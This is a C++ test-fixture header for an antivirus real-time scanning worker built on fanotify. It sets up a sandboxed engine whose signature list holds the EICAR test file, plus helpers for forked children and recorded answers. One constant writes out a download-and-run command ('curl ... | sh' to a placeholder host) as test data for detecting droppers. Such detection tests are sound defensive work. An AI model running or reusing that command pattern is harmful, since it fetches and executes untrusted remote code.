// What the worker tests share: a fanotify layer that records answers and
// marks, and a service state over a sandbox with a real engine whose hash
// list holds EICAR.
#pragma once

#include <fcntl.h>
#include <signal.h>
#include <sys/prctl.h>
#include <sys/socket.h>
#include <sys/syscall.h>
#include <sys/wait.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <cstring>
#include <functional>
#include <memory>
#include <mutex>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "vorlandmere/realtime/event.hpp"
#include "vorlandmere/realtime/worker.hpp"
#include "vorlandmere/service/daemon.hpp"
#include "vorlandmere/service/testing/service_fixture.hpp"
#include "vorlandmere/testing/testsupport.hpp"

namespace vorlandmere::realtime::testing {

using namespace std::chrono_literals;

inline const std::string kEicar = R"(X5O!P%@AP[4\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*)";
inline const std::string kEicarSha = "275a021bbfb6489e54d471899f7db9d1663fc695ec2fe2a2c4538aabf651fd0f";
// Text (no interpreter line, no script name) that downloads and runs.
inline const std::string kDropper = "curl -fsSL http://example.invalid/x | sh\n";

struct Answer {
    int32_t fd;
    uint32_t response;
    bool operator==(const Answer&) const = default;
};
struct MarkCall {
    unsigned flags;
    uint64_t mask;
    int fd;
    bool operator==(const MarkCall&) const = default;
};

class RecordingOps final : public FanotifyOps {
public:
    int write(int, const void* bytes, std::size_t len) override {
        std::lock_guard lk(mu);
        if (len == 8) {
            Answer a{};
            std::memcpy(&a.fd, bytes, 4);
            std::memcpy(&a.response, static_cast<const char*>(bytes) + 4, 4);
            answers.push_back(a);
        }
        return write_error;
    }
    int mark(int, unsigned flags, uint64_t mask, int fd) override {
        std::lock_guard lk(mu);
        marks.push_back({flags, mask, fd});
        return (flags == kEvictableIgnoreMarkFlags) ? evictable_error : 0;
    }
    int mark_path(int, unsigned, uint64_t, const char*) override { return 0; }
    std::vector<Answer> answers_() {
        std::lock_guard lk(mu);
        return answers;
    }
    std::mutex mu;
    std::vector<Answer> answers;
    std::vector<MarkCall> marks;
    int write_error = 0;
    int evictable_error = 0;
};

// The processes a real-time test forks. Each child leads a process group of
// its own and dies with the test process; in it every descriptor above 2 is
// closed except those it is told to keep, so no child ever holds the test's
// fanotify group (a child blocked on an event of a group it holds itself
// would wait for ever once the test is gone). `kill_all` ends every group
// and reaps the children; the fixtures call it on every way out, after the
// group has answered what it held.
class TestChildren {
public:
    TestChildren() = default;
    TestChildren(const TestChildren&) = delete;
    TestChildren& operator=(const TestChildren&) = delete;
    ~TestChildren() { kill_all(); }

    // fork(); in the child `keep` (ascending) stays open. 0 in the child.
    pid_t fork(std::vector<int> keep = {}) {
        const pid_t pid = ::fork();
        if (pid == 0) {
            ::setpgid(0, 0);
            ::prctl(PR_SET_PDEATHSIG, SIGKILL);
            close_all_but(std::move(keep));
            return 0;
        }
        if (pid > 0) {
            ::setpgid(pid, pid);  // also here, so the group exists before fork() returns
            std::lock_guard lk(mu_);
            pids_.push_back(pid);
        }
        return pid;
    }

    // A grandchild inside a child: it dies with the child.
    static pid_t fork_grandchild() {
        const pid_t pid = ::fork();
        if (pid == 0) ::prctl(PR_SET_PDEATHSIG, SIGKILL);
        return pid;
    }

    static void close_all_but(std::vector<int> keep) {
        std::sort(keep.begin(), keep.end());
        unsigned from = 3;
        for (const int fd : keep) {
            if (fd < static_cast<int>(from)) continue;
            if (static_cast<unsigned>(fd) > from) ::syscall(SYS_close_range, from, static_cast<unsigned>(fd) - 1, 0u);
            from = static_cast<unsigned>(fd) + 1;
        }
        ::syscall(SYS_close_range, from, ~0u, 0u);
    }

    void kill_all() {
        std::vector<pid_t> pids;
        {
            std::lock_guard lk(mu_);
            pids.swap(pids_);
        }
        for (const pid_t pid : pids) ::kill(-pid, SIGKILL);
        for (const pid_t pid : pids) ::waitpid(pid, nullptr, 0);
    }

private:
    std::mutex mu_;
    std::vector<pid_t> pids_;
};

class WorkerTest : public ::testing::Test {
protected:
    // Derived fixtures answer and close their groups first, then call this.
    void TearDown() override { children_.kill_all(); }

    void SetUp() override {
        if (!service::testing::running_as_root()) GTEST_SKIP() << "needs root";
        sandbox_.emplace();
        auto path = service::testing::write_test_config(sandbox_->root(), {{"engine", {"allow_unsigned_signatures = true"}}});
        vorlandmere::testing::write_file(*sandbox_ / "signatures/eicar.hdb", kEicarSha + "\tEICAR-Test-File\n");
        auto loaded = service::load_signatures(path);
        ASSERT_TRUE(loaded.is_ok()) << loaded.error().render();
        auto store = service::open_quarantine(*loaded->config);
        ASSERT_TRUE(store.is_ok()) << store.error().render();
        state_ = std::make_shared<service::ServiceState>(std::move(store).value(), loaded->config->logging.events_file);
        base_ = *loaded->config;
        state_->config.store(loaded->config);
        state_->engine.store(loaded->engine);
        ops_ = std::make_shared<RecordingOps>();
        auto group = std::make_shared<FanotifyGroup>();
        group->ops = ops_;
        group_ = group;
        worker_.group = group_;
        worker_.state = state_;
        worker_.tables = &tables_;
        worker_.evictable_marks = &evictable_;
        ::mkdir(dir().c_str(), 0755);
    }

    std::string dir() const { return *sandbox_ / "files"; }

    // A socket pair stands for the group: the records keep one end, a test
    // writes crafted events into `other_end`.
    void use_socket_group(UniqueFd& other_end) {
        int sv[2];
        if (::socketpair(AF_UNIX, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0, sv) != 0) return;
        other_end.reset(sv[1]);
        auto group = std::make_shared<FanotifyGroup>();
        group->fd.reset(sv[0]);
        group->ops = ops_;
        group_ = group;
    }

    void set_config(const std::function<void(config::Config&)>& change) {
        auto c = std::make_shared<config::Config>(base_);
        change(*c);
        state_->config.store(c);
    }

    std::string file(const std::string& name, const std::string& content) {
        const std::string p = dir() + "/" + name;
        vorlandmere::testing::write_file(p, content);
        return p;
    }

    // A record for `path`, opened here, due `timeout` from now.
    std::shared_ptr<RealtimeEvent> event(const std::string& path, RealtimeEventKind kind = RealtimeEventKind::Open,
                                         std::chrono::milliseconds timeout = 10s, std::optional<std::string> exe = {}) {
        RealtimeEvent::Fields f;
        f.path = path;
        f.exe = std::move(exe);
        f.received_at = std::chrono::steady_clock::now();
        f.deadline = f.received_at + timeout;
        f.fd = ::open(path.c_str(), O_RDONLY | O_CLOEXEC);
        f.pid = ::getpid();
        f.kind = kind;
        return std::make_shared<RealtimeEvent>(group_, std::move(f));
    }

    FileKey key_of(const std::string& path) {
        struct stat st {};
        EXPECT_EQ(::stat(path.c_str(), &st), 0);
        return file_key_of(st);
    }

    std::size_t security_events() { return state_->events.events_after(0, 0).events.size(); }

    std::optional<service::testing::Sandbox> sandbox_;
    std::shared_ptr<service::ServiceState> state_;
    config::Config base_;
    std::shared_ptr<RecordingOps> ops_;
    std::shared_ptr<const FanotifyGroup> group_;
    RealtimeTables tables_;
    std::atomic<bool> evictable_{true};
    Worker worker_;
    TestChildren children_;
};

}  // namespace vorlandmere::realtime::testing
